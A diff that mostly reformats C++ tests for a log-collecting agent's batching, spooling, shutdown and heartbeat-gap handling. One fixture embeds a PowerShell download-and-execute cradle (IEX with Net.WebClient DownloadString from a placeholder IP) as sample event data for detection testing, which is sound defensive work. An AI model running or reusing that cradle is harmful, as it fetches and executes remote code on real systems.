@@ -35,8 +35,8 @@ using namespace std::chrono_literals;
 using gatewaysrv::Fault;
 
 model::Log record(int i, std::string severity = "info") {
-  return model::New("agent", "agent_version", "system", std::move(severity),
-                    "registre " + std::to_string(i));
+  return model::New(
+      "agent", "agent_version", "system", std::move(severity), "registre " + std::to_string(i));
 }
 
 // An installation directory of its own, a gateway on loopback and an agent that collects
@@ -56,16 +56,16 @@ class AgentTest : public ::testing::Test {
   }
 
   config::Config configFor(const std::string& gateway_address) {
-    auto [cfg, err] = config::Parse(R"({
+    auto [cfg, err] =
+        config::Parse(R"({
         "tls_ca_cert": "insecure",
         "grpc_max_retries": 1,
         "grpc_retry_backoff_s": 0.001,
         "grpc_timeout_s": 5,
         "public_ip_enabled": false,
         "gateway_fallback": [{"host": "127.0.0.1", "port": )" +
-                                        gateway_address.substr(gateway_address.rfind(':') + 1) +
-                                        "}]}",
-                                    config::Path());
+                          gateway_address.substr(gateway_address.rfind(':') + 1) + "}]}",
+                      config::Path());
     EXPECT_TRUE(err.ok()) << err.Message();
     return cfg;
   }
@@ -95,7 +95,8 @@ class AgentTest : public ::testing::Test {
   testing::TempDir dir_;
   testing::ScopedEnv env_;
   testing::LogCapture logs_;
-  std::shared_ptr<platform::fake::EventLog> event_log_ = std::make_shared<platform::fake::EventLog>();
+  std::shared_ptr<platform::fake::EventLog> event_log_ =
+      std::make_shared<platform::fake::EventLog>();
   platform::fake::FakeServiceManager scm_;
 };
 
@@ -138,8 +139,9 @@ TEST_F(AgentTest, BatchIsSentInChunksOf500) {
   EXPECT_EQ(s.BatchesErr, 0);
   EXPECT_EQ(s.Gateway, gw.Address());
   EXPECT_FALSE(s.LastBatch.empty());
-  EXPECT_EQ(logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "mida_tros=500", "enviats=1234"}),
-            1u);
+  EXPECT_EQ(
+      logs_.Count({"msg=\"lot partit en trossos\"", "total=1234", "mida_tros=500", "enviats=1234"}),
+      1u);
   EXPECT_EQ(a->pendingCount(), 0u);
 }
 
@@ -160,8 +162,11 @@ TEST_F(AgentTest, FailedChunkSendsTheRestToTheSpool) {
   EXPECT_EQ(s.LogsSent, 500);
   EXPECT_EQ(s.BatchesOK, 0);
   EXPECT_EQ(s.BatchesErr, 1);
-  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"pendents desats a la cua persistent\"", "logs=734"}), 1u);
-  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"enviament parcial: s'atura el lot\"", "enviats=500",
+  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"pendents desats a la cua persistent\"", "logs=734"}),
+            1u);
+  EXPECT_EQ(logs_.Count({"level=WARN",
+                         "msg=\"enviament parcial: s'atura el lot\"",
+                         "enviats=500",
                          "pendents_al_lot=734"}),
             1u)
       << logs_.All();
@@ -203,9 +208,9 @@ TEST_F(AgentTest, DrainStopsAtTheFirstFailure) {
     AgentTestPeer::stamp(*a, r);
     ASSERT_TRUE(AgentTestPeer::spool(*a)->Save(std::vector<model::Log>{r}).ok());
   }
-  gw.SetFaults({Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
-                Fault{.Method = std::string(gatewaysrv::kSendLogs),
-                      .Code = grpc::StatusCode::UNAVAILABLE}});
+  gw.SetFaults(
+      {Fault{.Method = std::string(gatewaysrv::kSendLogs), .Count = 1},
+       Fault{.Method = std::string(gatewaysrv::kSendLogs), .Code = grpc::StatusCode::UNAVAILABLE}});
   AgentTestPeer::cycle(*a, {});
   EXPECT_EQ(gw.Entries().size(), 1u);
   EXPECT_EQ(spoolFiles().size(), 2u);
@@ -316,7 +321,9 @@ TEST_F(AgentTest, CollectedRecordsAreAnalysedStampedAndSent) {
   std::string xml =
       "<Event xmlns='http://schemas.microsoft.com/win/2004/08/events/event'><System>"
       "<Provider Name='Microsoft-Windows-PowerShell'/><EventID>4104</EventID><Level>5</Level>"
-      "<TimeCreated SystemTime='" + now + "'/><EventRecordID>41</EventRecordID>"
+      "<TimeCreated SystemTime='" +
+      now +
+      "'/><EventRecordID>41</EventRecordID>"
       "<Channel>Microsoft-Windows-PowerShell/Operational</Channel><Computer>PC01</Computer>"
       "</System><EventData><Data Name='ScriptBlockText'>IEX (New-Object Net.WebClient)"
       ".DownloadString('http://203.0.113.5/a.ps1')</Data></EventData></Event>";
@@ -344,9 +351,10 @@ TEST_F(AgentTest, ShutdownWithTheGatewayDownIsSpooledOnceAndDeliveredLater) {
     a->requestShutdown();
   }
   EXPECT_EQ(exits, std::vector<int>{0}) << "no service to stop: the process ends with 0";
-  EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"aturada completa de Corvane demanada per l'usuari\""}),
-            1u);
-  EXPECT_EQ(logs_.Count({"level=WARN", "msg=APAGADA",
+  EXPECT_EQ(
+      logs_.Count({"level=WARN", "msg=\"aturada completa de Corvane demanada per l'usuari\""}), 1u);
+  EXPECT_EQ(logs_.Count({"level=WARN",
+                         "msg=APAGADA",
                          "motiu=\"aturada demanada des de la safata o l'API local\""}),
             1u);
   EXPECT_EQ(logs_.Count({"msg=\"l'esdeveniment d'apagada no s'ha pogut enviar; desat al spool\""}),
@@ -392,8 +400,9 @@ TEST_F(AgentTest, RestartRequestEndsWithExitCodeOne) {
   auto a = build(configFor(gw.Address()), Environment{.exit = [&](int c) { exits.push_back(c); }});
   a->requestRestart();
   EXPECT_EQ(exits, std::vector<int>{1});
-  EXPECT_EQ(logs_.Count({"level=INFO", "msg=\"l'agent es reinicia per aplicar la configuració nova\""}),
-            1u);
+  EXPECT_EQ(
+      logs_.Count({"level=INFO", "msg=\"l'agent es reinicia per aplicar la configuració nova\""}),
+      1u);
 }
 
 // Downtime found at start, with the heartbeat written by hand and the clock fixed.
@@ -438,9 +447,10 @@ TEST_F(GapTest, GapsOfFiveMinutesOrMoreAreReported) {
       continue;
     }
     ASSERT_EQ(a->pendingCount(), 1u) << c.durada;
-    EXPECT_EQ(logs_.Count({"level=WARN", "msg=\"buit d'activitat detectat\"",
-                           std::string("durada=") + c.durada}),
-              1u)
+    EXPECT_EQ(
+        logs_.Count(
+            {"level=WARN", "msg=\"buit d'activitat detectat\"", std::string("durada=") + c.durada}),
+        1u)
         << logs_.All();
     std::string det = testing::ReadFile(config::LogDir() / "DETECCIONS_host_test.txt");
     EXPECT_NE(det.find(std::string("BUIT       Corvane ha estat aturat ") + c.durada +
@@ -461,9 +471,13 @@ TEST_F(GapTest, GapsOfFiveMinutesOrMoreAreReported) {
 }
 
 TEST_F(GapTest, MissingOrBadHeartbeatMeansNoGap) {
-  const std::optional<std::string> cases[] = {
-      std::nullopt, std::string(""), std::string("abc"), std::string("0"), std::string("-60"),
-      std::string("12x"), secondsAgo(-3600s) /* in the future */};
+  const std::optional<std::string> cases[] = {std::nullopt,
+                                              std::string(""),
+                                              std::string("abc"),
+                                              std::string("0"),
+                                              std::string("-60"),
+                                              std::string("12x"),
+                                              secondsAgo(-3600s) /* in the future */};
   for (const auto& c : cases) {
     logs_.Clear();
     std::filesystem::remove(config::ConfigDir() / "heartbeat");
